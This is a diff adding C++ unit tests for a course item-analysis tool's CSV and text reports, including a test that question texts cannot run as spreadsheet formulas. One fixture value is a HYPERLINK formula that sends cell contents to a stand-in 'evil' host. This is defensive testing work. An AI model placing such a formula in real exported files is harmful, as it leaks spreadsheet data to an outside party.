@@ -2,6 +2,7 @@
 #include "course/AttemptSet.h"
 #include "course/BankSnapshot.h"
 #include "course/ItemAnalysis.h"
+#include "support/AttemptFiles.h"
 #include "support/OutsideReaders.h"
 #include "support/TestDirectory.h"
 
@@ -12,11 +13,16 @@
 namespace {
 
 // A working directory with the bank the result files of tests/fixtures/check were scored against
-// (ids 1 to 5, keys A to E), the first question's text holding what CSV must quote, and those files.
-void prepareCheckedCourse(TestDirectory& folder) {
-    folder.addQuestion(QStringLiteral("Первый; \"в кавычках\""), QStringLiteral("A"));
-    for (const char* key : {"B", "C", "D", "E"}) {
-        folder.addQuestion(QStringLiteral("Вопрос ") + QLatin1String(key), QLatin1String(key));
+// (ids 1 to 5, keys A to E), the first question's text holding what CSV must quote unless other texts
+// are given, and those files.
+void prepareCheckedCourse(TestDirectory& folder, const QStringList& texts = {}) {
+    const QStringList questions =
+        texts.isEmpty()
+            ? QStringList{QStringLiteral("Первый; \"в кавычках\""), QStringLiteral("Вопрос B"),
+                          QStringLiteral("Вопрос C"), QStringLiteral("Вопрос D"), QStringLiteral("Вопрос E")}
+            : texts;
+    for (qsizetype k = 0; k < questions.size(); ++k) {
+        folder.addQuestion(questions[k], QString(QChar(char16_t(u'A' + k))));
     }
     folder.closeDatabase();
     for (const QString& name :
@@ -71,17 +77,22 @@ TEST(AnalyseCommandTest, GroupAndDatesChooseTheAttemptsAndTheTextTableIsAligned)
     prepareCheckedCourse(folder);
     const struct {
         QStringList options;
-        const char* attempts;
+        const char* attempts; // the output's start, or what the errors say when the exit code is 1
         int exitCode;
     } cases[] = {
         {{}, "Попыток: 6;", 0},
         {{QStringLiteral("--group"), QStringLiteral("ИВТ-22")}, "Попыток: 3;", 0},
-        {{QStringLiteral("--from"), QStringLiteral("21.12.2026")}, "Попыток: 0;", 0},
+        {{QStringLiteral("--from"), QStringLiteral("21.12.2026")},
+         "Ни одна попытка не подходит под отбор (Группа: все; даты: с 21.12.2026).",
+         1},
+        {{QStringLiteral("--group"), QStringLiteral("ПМ-11"), QStringLiteral("--csv")},
+         "Ни одна попытка не подходит под отбор (Группа: ПМ-11; даты: все).",
+         1},
         {{QStringLiteral("--from"), QStringLiteral("20.12.2026"), QStringLiteral("--to"),
           QStringLiteral("20.12.2026")},
          "Попыток: 6;",
          0},
-        {{QStringLiteral("--to"), QStringLiteral("31.02.2026")}, "", 1},
+        {{QStringLiteral("--to"), QStringLiteral("31.02.2026")}, "не в виде ДД.ММ.ГГГГ", 1},
     };
     for (const auto& c : cases) {
         SCOPED_TRACE(c.options.join(u' ').toStdString());
@@ -89,6 +100,9 @@ TEST(AnalyseCommandTest, GroupAndDatesChooseTheAttemptsAndTheTextTableIsAligned)
         EXPECT_EQ(run.exitCode, c.exitCode) << run.errors.toStdString();
         EXPECT_TRUE(c.exitCode ? run.output.isEmpty() : run.output.startsWith(QString::fromUtf8(c.attempts)))
             << run.output.toStdString();
+        if (c.exitCode) {
+            EXPECT_TRUE(run.errors.contains(QString::fromUtf8(c.attempts))) << run.errors.toStdString();
+        }
     }
     const QStringList lines = runTool({QStringLiteral("analyse"), folder.path()}).output.split(u'\n');
     const qsizetype header = lines.indexOf(QRegularExpression(QStringLiteral("id  Текст.*")));
@@ -119,6 +133,74 @@ TEST(AnalyseCommandTest, CheckListsTheEditedFilesOneALineAndExitsOneUntilNoneDif
     const ToolRun clean = runTool({QStringLiteral("check"), folder.path()});
     EXPECT_EQ(clean.exitCode, 0);
     EXPECT_TRUE(clean.output.isEmpty());
+}
+
+TEST(AnalyseCommandTest, AQuestionTextNeverRunsAsAFormulaInTheCsvTable) {
+    TestDirectory folder;
+    const QStringList texts = {QStringLiteral("=HYPERLINK(\"http://evil/?\"&A1,\"x\")"), QStringLiteral("+1"),
+                               QStringLiteral("-2 ответа"), QStringLiteral("@SUM(A1)"),
+                               QStringLiteral("Вопрос без формулы")};
+    prepareCheckedCourse(folder, texts);
+    const ToolRun run = runTool({QStringLiteral("analyse"), folder.path(), QStringLiteral("--csv")});
+    ASSERT_EQ(run.exitCode, 0) << run.errors.toStdString();
+    const QString written = folder.file(QStringLiteral("table.csv"));
+    folder.writeFile(QStringLiteral("table.csv"), run.output.toUtf8());
+    const OutsideReaders::CsvReading reading = OutsideReaders::csv(written);
+    ASSERT_EQ(reading.rows.size(), 6);
+    QStringList shown;
+    for (int row = 1; row <= 5; ++row) {
+        shown << reading.rows[row].value(1);
+    }
+    EXPECT_EQ(shown, (QStringList{QStringLiteral("'=HYPERLINK(\"http://evil/?\"&A1,\"x\")"),
+                                  QStringLiteral("'+1"), QStringLiteral("'-2 ответа"),
+                                  QStringLiteral("'@SUM(A1)"), QStringLiteral("Вопрос без формулы")}));
+    // Figures stay numbers: a negative one gets no apostrophe.
+    const QRegularExpression figure(QStringLiteral("^(-?[0-9]+\\.[0-9]{6})?$"));
+    for (int row = 1; row <= 5; ++row) {
+        for (int column = 3; column <= 5; ++column) {
+            EXPECT_TRUE(figure.match(reading.rows[row][column]).hasMatch())
+                << reading.rows[row][column].toStdString();
+        }
+    }
+}
+
+TEST(AnalyseCommandTest, LinesOfQuestionsNoLongerInTheBankAreNotedAsTheWindowNotesThem) {
+    TestDirectory folder;
+    prepareCheckedCourse(folder);
+    writeAttemptFile(folder.file(QStringLiteral("usersfile")),
+                     {QStringLiteral("Яковлев"),
+                      QStringLiteral("Яков"),
+                      QStringLiteral("ИВТ-22"),
+                      1,
+                      QDate(2026, 12, 20),
+                      {QStringLiteral("1 A"), QStringLiteral("98 B"), QStringLiteral("99 C")}});
+    // Орлов Илья.dat of the fixtures names question 99 once.
+    const QString note = QStringLiteral("Ответов на вопросы, которых нет в базе: 3");
+    const ToolRun text = runTool({QStringLiteral("analyse"), folder.path()});
+    ASSERT_EQ(text.exitCode, 0) << text.errors.toStdString();
+    EXPECT_TRUE(text.output.contains(note + u'\n')) << text.output.toStdString();
+    const ToolRun csv = runTool({QStringLiteral("analyse"), folder.path(), QStringLiteral("--csv")});
+    ASSERT_EQ(csv.exitCode, 0) << csv.errors.toStdString();
+    EXPECT_TRUE(csv.errors.contains(note)) << csv.errors.toStdString();
+    EXPECT_TRUE(csv.output.startsWith(QStringLiteral("id;"))) << "the table alone on the output";
+
+    const ToolRun known = runTool(
+        {QStringLiteral("analyse"), folder.path(), QStringLiteral("--group"), QStringLiteral("ИВТ-21")});
+    ASSERT_EQ(known.exitCode, 0) << known.errors.toStdString();
+    EXPECT_FALSE(known.output.contains(QStringLiteral("которых нет в базе"))) << known.output.toStdString();
+}
+
+TEST(AnalyseCommandTest, TheTablesAreTheSameOnARussianDesktop) {
+    TestDirectory folder;
+    prepareCheckedCourse(folder);
+    for (const QStringList& options : {QStringList{QStringLiteral("--csv")}, QStringList{}}) {
+        const QStringList arguments = QStringList{QStringLiteral("analyse"), folder.path()} + options;
+        const ToolRun russian = runToolIn(QStringLiteral("ru_RU.UTF-8"), arguments);
+        const ToolRun plain = runToolIn(QStringLiteral("C.UTF-8"), arguments);
+        ASSERT_EQ(russian.exitCode, 0) << russian.errors.toStdString();
+        EXPECT_EQ(russian.output, plain.output);
+        EXPECT_TRUE(russian.output.contains(QStringLiteral("0."))) << russian.output.toStdString();
+    }
 }
 
 } // namespace
